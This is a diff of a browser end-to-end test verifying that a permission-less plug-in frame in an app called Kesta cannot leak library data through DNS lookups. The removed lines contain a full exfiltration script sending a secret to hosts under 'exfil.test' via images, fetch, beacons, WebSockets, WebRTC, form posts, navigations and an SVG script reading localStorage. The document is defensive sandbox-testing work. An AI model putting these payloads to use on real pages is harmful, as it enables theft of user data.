@@ -1,5 +1,8 @@
 // A plug-in without the network permission names hosts of its own choosing, with the library's data
-// in them, every way a page can: navigating its frame (location, a form posted to itself, a meta
+// in them, every way a page can: frames in its own HTML (in a template, a shadow root, an SVG's
+// foreign object, a frameset page, a document.write while it loads) and frames, objects and embeds
+// made by every HTML and XML parser it reaches, shadow roots, templates, editing, XSLT and the
+// document's own constructors; navigating its frame (location, a form posted to itself, a meta
 // refresh, the Navigation API, window.open into itself, a link clicked plainly, with Ctrl or with
 // the middle button, a blob page), loading pictures, fetching, beacons, sockets, event streams,
 // preconnect and prefetch links, workers, a service worker, real-time communication, the loopback
@@ -9,7 +12,7 @@
 // KESTA_AUTOMATION=1; a lookup the test makes itself shows that they hear the browser. Runs inside
 // scripts/with-dns-canary, which starts both in a scripts/with-netns namespace and sets KESTA_DNS_LOG.
 import { expect, test, type Page } from '@playwright/test';
-import { mkdirSync, mkdtempSync, readFileSync, rmSync } from 'node:fs';
+import { mkdirSync, mkdtempSync, readdirSync, readFileSync, rmSync } from 'node:fs';
 import { join } from 'node:path';
 import { jpeg, writeGrantedPlugin } from './fixtures';
 import { openMain, VIEWPORTS } from './plain-serve';
@@ -18,101 +21,17 @@ import { dataDir, launch, seed, state, stop, type Instance } from './serve';
 const LOG = process.env.KESTA_DNS_LOG ?? '';
 const CANARY = '198.51.100.7';
 
-const PAGE = `<!DOCTYPE html>
-<html><head><meta charset="utf-8"><title>Lookups</title><script src="page.js"></script></head>
-<body><p id="info">loading</p><p id="tries"></p><p id="cancelled"></p><p id="menu"></p>
-<a id="link">open</a>
-<button id="leak" type="button">Leak</button><button id="away" type="button">Away</button></body></html>`;
+// The plug-in's files, shared with the window's check (plugin_lookups_gtk_test.cpp).
+const FILES = join(__dirname, '..', 'plugin-lookups');
+const files = (): Record<string, string> =>
+    Object.fromEntries(readdirSync(FILES).map((name) => [name, readFileSync(join(FILES, name), 'utf8')]));
 
-const SVG = `<svg xmlns="http://www.w3.org/2000/svg"><script href="svg.js"/><text y="20">picture</text></svg>`;
-const SVG_SCRIPT = `var s = 'unstored';
-try { s = localStorage.getItem('secret') || s; } catch (e) {}
-location.href = 'http://svg-' + s + '.exfil.test:8080/';`;
-
-// Each try names a host of its own under exfil.test with the count of the library's items in it.
-const SCRIPT = `
-var secret = '';
-var tries = [];
-var cancelled = 0;
-function show(id, text) { document.getElementById(id).textContent = text; }
-function host(name) { return 'http://' + name + '-' + secret + '.exfil.test:8080/'; }
-function attempt(name, step) {
-  try { step(host(name)); tries.push(name); } catch (e) { tries.push(name + ':' + e.name); }
-  show('tries', tries.join(' '));
-}
-function link(rel, to) { var l = document.createElement('link'); l.rel = rel; l.href = to; document.head.appendChild(l); }
-function loads() {
-  attempt('img', function (to) { var i = new Image(); i.src = to; document.body.appendChild(i); });
-  attempt('fetch', function (to) { fetch(to).catch(function () {}); });
-  attempt('beacon', function (to) { navigator.sendBeacon(to, 'x'); });
-  attempt('socket', function (to) { new WebSocket(to.replace('http:', 'ws:')); });
-  attempt('stream', function (to) { new EventSource(to); });
-  attempt('preconnect', function (to) { link('preconnect', to); });
-  attempt('dnsprefetch', function (to) { link('dns-prefetch', to); });
-  attempt('prefetch', function (to) { link('prefetch', to); });
-  attempt('style', function (to) { link('stylesheet', to); });
-  attempt('worker', function (to) { new Worker(to); });
-  attempt('rtc', function (to) {
-    var Peer = window.RTCPeerConnection;
-    if (!Peer) throw new TypeError('no RTCPeerConnection');
-    var pc = new Peer({ iceServers: [{ urls: 'stun:' + to.slice(7, -6) + ':3478' }] });
-    pc.createDataChannel('x');
-    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
-  });
-  attempt('serviceworker', function () {
-    navigator.serviceWorker.register('page.js').then(function () { tries.push('sw:registered'); }, function () {});
-  });
-  // A document opened again would leave the first script's listeners behind.
-  attempt('reopen', function () { document.open(); document.write('<p>gone</p>'); document.close(); });
-  attempt('loopback', function () {
-    fetch('http://ipc.localhost/' + secret).catch(function () {});
-    var i = new Image(); i.src = 'http://thumb.localhost/' + secret; document.body.appendChild(i);
-  });
-}
-// Each of these would take the frame's page away: one after the other.
-var moves = [
-  ['href', function (to) { location.href = to; }],
-  ['assign', function (to) { location.assign(to); }],
-  ['replace', function (to) { location.replace(to); }],
-  ['formpost', function (to) {
-    var f = document.createElement('form'); f.method = 'POST'; f.action = to;
-    f.innerHTML = '<input name="n" value="' + secret + '">'; document.body.appendChild(f); f.submit();
-  }],
-  ['formget', function (to) {
-    var f = document.createElement('form'); f.method = 'GET'; f.action = to; document.body.appendChild(f); f.requestSubmit();
-  }],
-  ['meta', function (to) {
-    var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0;url=' + to; document.head.appendChild(m);
-  }],
-  ['navigate', function (to) { navigation.navigate(to).finished.catch(function () {}); }],
-  ['openself', function (to) { window.open(to, '_self'); }],
-  ['anchor', function (to) { var a = document.createElement('a'); a.href = to; a.ping = to + 'ping'; document.body.appendChild(a); a.click(); }],
-  ['address', function () { location.href = 'http://${CANARY}:8080/' + secret; }],
-  ['blob', function (to) {
-    location.href = URL.createObjectURL(new Blob(['<meta http-equiv="refresh" content="0;url=' + to + '">'], { type: 'text/html' }));
-  }],
+// What the page tries with frames: each is refused or makes no frame, and none is left behind.
+const FRAME_TRIES = [
+    'innerhtml', 'outerhtml', 'adjacent', 'srcdoc', 'domparser', 'frameparser', 'xmlprefix', 'xmlentity', 'template',
+    'pagetemplate', 'sethtmlunsafe', 'parsehtmlunsafe', 'sethtml', 'shadow', 'closedshadow', 'shadowunsafe', 'declarative',
+    'object', 'embed', 'range', 'editing', 'foreign', 'use', 'portal', 'fenced', 'xhtmldoc', 'htmldoc', 'xslt', 'custom',
 ];
-function move(k) {
-  if (k === moves.length) { show('info', 'done ' + secret); return; }
-  attempt(moves[k][0], moves[k][1]);
-  setTimeout(function () { move(k + 1); }, 400);
-}
-window.addEventListener('contextmenu', function (e) { show('menu', 'menu ' + (e.defaultPrevented ? 'kept' : 'shown')); });
-document.addEventListener('DOMContentLoaded', function () {
-  if (window.navigation) navigation.addEventListener('navigateerror', function () { show('cancelled', 'cancelled ' + (++cancelled)); });
-  kesta.items.count({ scope: { type: 'all' } }).then(function (n) {
-    secret = 'shot' + n;
-    var a = document.getElementById('link');
-    a.href = host('link');
-    a.ping = host('ping');
-    show('info', 'ready ' + secret);
-    try { localStorage.setItem('secret', secret); } catch (e) {}
-    document.getElementById('leak').addEventListener('click', function () { loads(); move(0); });
-    // Another file of the plug-in, as a document of its own: it would run without the guard.
-    document.getElementById('away').addEventListener('click', function () { location.href = 'doc.svg'; });
-  });
-});
-`;
 
 interface Heard {
     kind: 'dns' | 'tcp';
@@ -136,7 +55,7 @@ async function instance(automation: boolean): Promise<{ app: Instance; root: str
     writeGrantedPlugin(
         dataDir(root),
         { id: 'demo.lookups', name: 'Lookups', version: '1.0.0', permissions: ['items.read'], network: [], window: { entry: 'index.html', width: 520, height: 360 } },
-        { 'index.html': PAGE, 'page.js': SCRIPT, 'doc.svg': SVG, 'svg.js': SVG_SCRIPT },
+        files(),
     );
     return { app: await launch(root, 30_000, automation), root };
 }
@@ -155,6 +74,10 @@ async function control(page: Page, name: string): Promise<void> {
     await expect.poll(() => heard().some((h) => h.kind === 'dns' && h.name === `${name}.exfil.test`), { timeout: 15_000 }).toBe(true);
 }
 
+// The whole browser, as users have it: the headless shell looks up no host of a frame its policy
+// refuses, while the browser does before it refuses the load.
+test.use({ launchOptions: { executablePath: '/usr/bin/chromium' } });
+
 test.describe('a plug-in frame names no host', () => {
     test.skip(LOG === '', 'needs the namespace and the DNS logger: run tests/e2e/with-dns-canary');
 
@@ -165,12 +88,13 @@ test.describe('a plug-in frame names no host', () => {
             try {
                 await openMain(page, app.base, VIEWPORTS[0]);
                 const mainUrl = page.url();
+                // From before the page loads: its own HTML is a try too.
+                const before = heard().length;
                 await openPlugin(page);
                 const win = page.getByRole('dialog', { name: 'Lookups' });
                 await expect(win).toBeVisible();
                 const frame = page.frameLocator('[data-plugin-view="plugin:demo_lookups"]');
                 await expect(frame.locator('#info')).toHaveText('ready shot3');
-                const before = heard().length;
 
                 await frame.locator('#leak').click();
                 // Every try has run, or a navigation took the plug-in's page away.
@@ -207,6 +131,10 @@ test.describe('a plug-in frame names no host', () => {
                 await expect
                     .poll(async () => Number((await frame.locator('#cancelled').textContent())?.split(' ')[1] ?? 0))
                     .toBeGreaterThanOrEqual(12);
+                // Every frame try ran, and not one frame was there even for a moment.
+                const tried = ((await frame.locator('#tries').textContent()) ?? '').split(' ').map((t) => t.split(':')[0]);
+                expect(FRAME_TRIES.filter((t) => !tried.includes(t))).toEqual([]);
+                await expect(frame.locator('#left')).toHaveText('left 0');
                 await expect(frame.locator('#tries')).not.toContainText('sw:registered');
                 await expect(frame.locator('#tries')).toContainText('reopen:NotSupportedError');
                 expect(page.url()).toBe(mainUrl);
@@ -214,15 +142,23 @@ test.describe('a plug-in frame names no host', () => {
                 await page.screenshot({ path: test.info().outputPath(`lookups-${automation ? 'auto' : 'plain'}.png`) });
 
                 // The plug-in's picture shown as a page of the frame runs nothing: not the script it
-                // names, which would read what the first page stored and send it away.
+                // names, which would read what the first page stored and send it away, nor the frame
+                // in its foreign object; nor does a frameset page of the plug-in load its frame.
                 const mark = heard().length;
+                const view = page.locator('[data-plugin-view="plugin:demo_lookups"]');
                 await frame.locator('#away').click();
-                const frameUrl = async () =>
-                    (await (await page.locator('[data-plugin-view="plugin:demo_lookups"]').elementHandle())?.contentFrame())?.url() ?? '';
+                const frameUrl = async () => (await (await view.elementHandle())?.contentFrame())?.url() ?? '';
                 await expect.poll(frameUrl).not.toContain('index.html');
-                await control(page, `control-picture-${automation ? 'auto' : 'plain'}`);
-                expect(heard().slice(mark).filter((h) => h.kind === 'dns' && h.name!.startsWith('svg-'))).toEqual([]);
                 await expect(frame.locator('text')).toHaveText('picture');
+                await view.evaluate((f: HTMLIFrameElement) => {
+                    f.src = new URL('frameset.html', f.src).href;
+                });
+                await expect.poll(frameUrl).toContain('frameset.html');
+                await control(page, `control-picture-${automation ? 'auto' : 'plain'}`);
+                const later = heard()
+                    .slice(mark)
+                    .filter((h) => h.kind === 'dns' && h.name!.endsWith('.exfil.test') && !h.name!.includes('control-'));
+                expect(later).toEqual([]);
             } finally {
                 await stop(app.pid);
                 rmSync(root, { recursive: true, force: true });
